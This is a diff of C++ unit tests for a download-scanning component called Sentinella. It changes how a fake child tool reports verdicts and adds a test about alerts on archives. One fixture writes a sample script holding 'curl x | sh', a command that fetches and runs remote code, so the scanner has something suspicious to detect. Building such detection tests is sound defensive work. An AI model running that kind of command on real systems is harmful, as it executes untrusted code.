@@ -25,6 +25,7 @@
 #include "motore/Sentinella/TestiSentinella.h"
 #include "piattaforma/Impostazioni.h"
 #include "piattaforma/Orologio.h"
+#include "supporto/FiglioArriviDiProva.h"
 #include "supporto/Fixture.h"
 #include "supporto/ProcessiDiProva.h"
 
@@ -125,10 +126,10 @@ protected:
     // A child that calls `copione` suspicious, the watch switched on and the
     // script landing in Downloads: true once its verdict is in.
     bool arrivaUnCopioneSospetto(Sentinella& s, const std::string& copione) {
-        const std::string json = esitiInJson({verdetto(copione, Livello::sospetto)});
+        const std::string righe = righeDelFiglio({verdetto(copione, Livello::sospetto)});
         const fs::path figlio = luoghi_.radice() / "figlio";
         scriviStrumentoFinto(figlio, "[ \"$1\" = --controlla-arrivi ] && [ \"$2\" = '" + copione +
-                                         "' ] || exit 3\nprintf '%s' '" + json + "'\n");
+                                         "' ] || exit 3\nprintf '%s' '" + righe + "'\n");
         app_.eseguibile = figlio.string();
         s.accendi(std::nullopt);
         scriviFile(copione, "#!/bin/sh\ncurl x | sh\n");
@@ -317,8 +318,9 @@ TEST_F(SentinellaProva, UnDiluvioDiArriviTieneUnFiglioEUnaPreparazione) {
     scriviStrumentoFinto(figlio, "[ \"$1\" = --controlla-arrivi ] || exit 3\nshift\nD='" + d.string() +
                                      "'\nmkdir \"$D/vivi/$$\"\nls \"$D/vivi\" | wc -l >> \"$D/contati\"\n"
                                      "t=\"$D/tardi.json\"; [ -e \"$D/pronte\" ] && t=\"$D/pronto.json\"\n"
-                                     "out='['; sep=''\nfor p in \"$@\"; do out=\"$out$sep$(sed \"s|@P@|$p|\" \"$t\")\"; "
-                                     "sep=','; done\nrmdir \"$D/vivi/$$\"\nprintf '%s]' \"$out\"\n");
+                                     "out=''; i=0\nfor p in \"$@\"; do out=\"$out$(printf 'V\\t%d\\t[%s]' $i \"$(sed "
+                                     "\"s|@P@|$p|\" \"$t\")\")\n\"; i=$((i+1)); done\nrmdir \"$D/vivi/$$\"\n"
+                                     "printf '%sF\\n' \"$out\"\n");
     app_.eseguibile = figlio.string();
     const auto controlli = [&] {
         std::ifstream f(d / "contati");
@@ -541,7 +543,7 @@ TEST_F(SentinellaProva, UnaRigaScrittaDaUnProgrammaNonEUnVerdettoDiVelto) {
     pulito.titolo = "tool";
     const fs::path figlio = luoghi_.radice() / "figlio";
     scriviStrumentoFinto(figlio, "[ \"$2\" = '" + sistema.string() + "' ] || exit 3\nprintf '%s' '" +
-                                     esitiInJson({pulito}) + "'\n");
+                                     righeDelFiglio({pulito}) + "'\n");
     app_.eseguibile = figlio.string();
     s.accendi(std::nullopt);
     ASSERT_TRUE(app_.finche([&] { return s.arrivi()[0].giudicato && !s.lavora(); }));
@@ -611,6 +613,23 @@ TEST_F(SentinellaProva, UnAvvisoNominaIlPiuGraveEContaGliAltri) {
         std::error_code errore;
         fs::remove(Sentinella::fileArrivi(), errore);
     }
+}
+
+// A batch's alert tells the last verdict of each file: an archive's first,
+// given while its insides were still being read, never stands for the one
+// that came after at the same level.
+TEST_F(SentinellaProva, LAvvisoDiceLUltimoVerdettoDiUnFile) {
+    EsitoArrivo primo = verdetto(scaricati("pacco.zip"), Livello::sospetto);
+    primo.titolo = titoloArchivioInEsame("pacco.zip");
+    EsitoArrivo ultimo = primo;
+    ultimo.titolo = titoloArchivioInParte("pacco.zip");
+    ultimo.spiegazione = std::string(notaArchivioInParte).substr(1);
+    Sentinella s(app_.ospite());
+    s.riceviEsiti({primo}, true);
+    s.riceviEsiti({ultimo}, true);
+    s.riceviEsiti({ultimo});
+    ASSERT_EQ(app_.avvisi.size(), 1u);
+    EXPECT_EQ(app_.avvisi[0].titolo, titoloAvvisoDaGuardare(ultimo.titolo));
 }
 
 // As an ordinary user, an EICAR and a file shut to everyone (mode 000)
